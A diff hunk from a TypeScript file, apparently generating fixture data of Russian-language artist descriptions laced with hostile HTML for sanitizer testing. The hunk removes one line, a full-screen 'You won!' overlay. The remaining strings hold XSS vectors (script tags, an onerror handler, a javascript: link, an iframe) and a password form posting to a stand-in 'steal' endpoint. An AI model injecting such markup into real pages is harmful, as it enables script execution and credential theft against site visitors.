@@ -754,7 +754,6 @@ function information(a: ArtistDef, idx: number): string {
       '<p>Фото с концерта: <img src="x" onerror="alert(\'xss\')"></p><script>alert("xss")</script>',
       '<p><a href="javascript:alert(\'xss\')">Билеты</a> <iframe src="https://example.com/"></iframe></p>',
       '<form action="https://example.com/steal"><input name="password"></form>',
-      '<div style="position:fixed;inset:0;z-index:9999;background:red">Вы выиграли!</div>',
     );
   }
   return parts.join('\n');
